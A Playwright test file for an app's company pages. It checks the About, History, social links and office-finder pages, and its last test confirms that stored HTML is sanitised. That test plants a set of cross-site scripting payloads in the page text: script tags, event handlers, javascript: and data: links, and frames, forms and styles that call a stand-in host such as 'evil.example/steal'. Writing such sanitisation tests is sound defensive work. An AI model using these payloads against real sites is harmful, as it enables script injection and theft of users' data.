/*
 * Reads the company pages reached from the side menu: plain texts, links that open outside the
 * app, the office finder, and a page whose stored text is full of active markup. The menu belongs
 * to the home screen, so a test that visits two pages goes Back in between. The last test changes
 * the shared demo data and therefore restores it at its end, while its listeners gather dialogs
 * and hosts for the final checks.
 */
import { expect, signIn, test } from './fixtures';
import { current, expectTitle, openFromMenu, snapshot } from './company-helpers';

test('reads About Us and History', async ({ page }) => {
  await signIn(page);
  await openFromMenu(page, 'About Us');
  await expectTitle(page, 'About Us');
  await expect(current(page).getByRole('heading', { name: 'Bharat Ispat Limited' })).toBeVisible();
  await current(page).getByRole('button', { name: 'Back' }).click();

  await openFromMenu(page, 'History');
  await expectTitle(page, 'History');
  await expect(current(page).getByRole('heading', { name: 'Our history' })).toBeVisible();
  await expect(current(page).getByText('1987', { exact: true })).toBeVisible();
});

test('opens each social page outside the app', async ({ page }) => {
  await signIn(page);
  await openFromMenu(page, 'Social Media');
  await expectTitle(page, 'Social Connectivity');
  for (const [icon, file] of [
    ['Facebook', 'facebook.html'],
    ['LinkedIn', 'linkedin.html'],
    ['Blog', 'blog.html'],
  ]) {
    const button = current(page).getByRole('button', { name: icon, exact: true });
    await expect(button).toHaveAttribute('aria-disabled', 'false');
    // The popup is awaited before the click is made, so a window that opens at once is not missed.
    const [opened] = await Promise.all([page.waitForEvent('popup'), button.click()]);
    await expect(opened).toHaveURL(new RegExp(`/media/company/${file}$`));
    await opened.close();
  }
  await expectTitle(page, 'Social Connectivity');
});

test('finds an office under Contact Us', async ({ page }) => {
  await signIn(page);
  await openFromMenu(page, 'Contact Us');
  await expectTitle(page, 'Contact Us');
  // Taking only buttons inside second-level headings leaves out the cities and offices, so the
  // list must be exactly the three zones.
  const zones = current(page).getByRole('heading', { level: 2 }).getByRole('button');
  await expect(zones).toHaveText(['West Zone', 'South Zone', 'North Zone']);
  await expect(zones.first()).toHaveAttribute('aria-expanded', 'false');
  await expect(current(page).getByText('Mumbai', { exact: true })).toBeHidden();

  // Two levels have to be opened in turn: the city is hidden until its zone is expanded, and the
  // office shows after the city is tapped.
  await zones.first().click();
  await current(page).getByText('Mumbai', { exact: true }).click();
  await expect(current(page).getByRole('heading', { name: 'Head Office' })).toBeVisible();
  // The number is percent-encoded in the link: the plus sign becomes %2B and each space %20, while
  // the visible text keeps them as they are.
  await expect(current(page).getByRole('link', { name: '+91 98200 11223' })).toHaveAttribute(
    'href',
    'tel:%2B91%2098200%2011223',
  );
  await expect(
    current(page).getByRole('link', { name: 'sales.mumbai@bharatispat.example' }),
  ).toHaveAttribute('href', 'mailto:sales.mumbai%40bharatispat.example');
  await expect(current(page).getByText('022 2287 4410')).toBeVisible();
  await snapshot(page, 'company-contact');
});

test('renders a hostile page text harmlessly', async ({ page, demo }) => {
  // The reset comes first because it brings back the standard data and would undo the update that
  // follows.
  demo.reset('standard');
  // The pieces try different ways to run script or reach another host: script elements, event
  // handlers, link schemes, frames, forms, styles and a refresh. The heading and the last link are
  // ordinary and must survive, so dropping the whole text would not pass.
  demo.context.db
    .prepare('UPDATE company_pages SET page_description = ? WHERE slug = ?')
    .run(
      [
        '<h2>Notice</h2>',
        '<script>window.hacked = "script"; alert("script")</script>',
        '<img src="/media/company/none.png" onerror="window.hacked = \'onerror\'; alert(\'onerror\')">',
        "<a href=\"javascript:window.hacked='link';alert('link')\">Script link</a>",
        '<a href="data:text/html,<script>alert(1)</script>">Data link</a>',
        '<iframe src="https://evil.example/frame" onload="alert(\'frame\')"></iframe>',
        '<form action="https://evil.example/steal"><input name="p"><button>Send</button></form>',
        '<style>@import url("https://evil.example/x.css");</style>',
        '<link rel="stylesheet" href="https://evil.example/y.css">',
        '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
        '<object data="https://evil.example/o"></object>',
        '<svg onload="alert(\'svg\')"><image href="https://evil.example/i.png"/></svg>',
        '<details open ontoggle="alert(\'toggle\')">x</details>',
        '<a href="/media/company/blog.html">Our blog</a>',
      ].join(''),
      'about',
    );
  const dialogs: string[] = [];
  // Once a dialog listener exists, Playwright no longer closes dialogs by itself; without
  // `dismiss` an alert would block the page and the test would hang.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const hosts = new Set<string>();
  // Listening on the context instead of the page also records requests made by popups, and
  // starting before the sign-in covers the whole visit.
  page.context().on('request', (request) => hosts.add(new URL(request.url()).host));

  await signIn(page);
  await openFromMenu(page, 'About Us');
  await expect(current(page).getByRole('heading', { name: 'Notice' })).toBeVisible();
  const text = current(page).locator('.dd-formatted');
  // The heading above has already appeared, so a count of zero is not just a page still empty.
  // Images and `details` are not in this list; their handlers are covered by the checks on
  // `hacked` and on dialogs.
  await expect(text.locator('script, iframe, form, style, link, meta, object, svg')).toHaveCount(0);
  await text.getByText('Script link').click();
  await text.getByText('Data link').click();
  // Tapping the summary toggles the `details` element, which would fire its `ontoggle` handler if
  // that were still there.
  await text.getByText('x', { exact: true }).click();

  const [blog] = await Promise.all([
    page.waitForEvent('popup'),
    text.getByText('Our blog').click(),
  ]);
  await expect(blog).toHaveURL(/\/media\/company\/blog\.html$/);
  await blog.close();

  await expectTitle(page, 'About Us');
  expect(await page.evaluate(() => (window as { hacked?: string }).hacked)).toBeUndefined();
  expect(dialogs).toEqual([]);
  // The set must hold the demo's host alone, so a single picture, style or frame fetched from
  // elsewhere fails the test.
  expect([...hosts]).toEqual([new URL(demo.url).host]);
  // The worker's service is shared: the next test finds the demo's own About text again.
  demo.reset('standard');
});
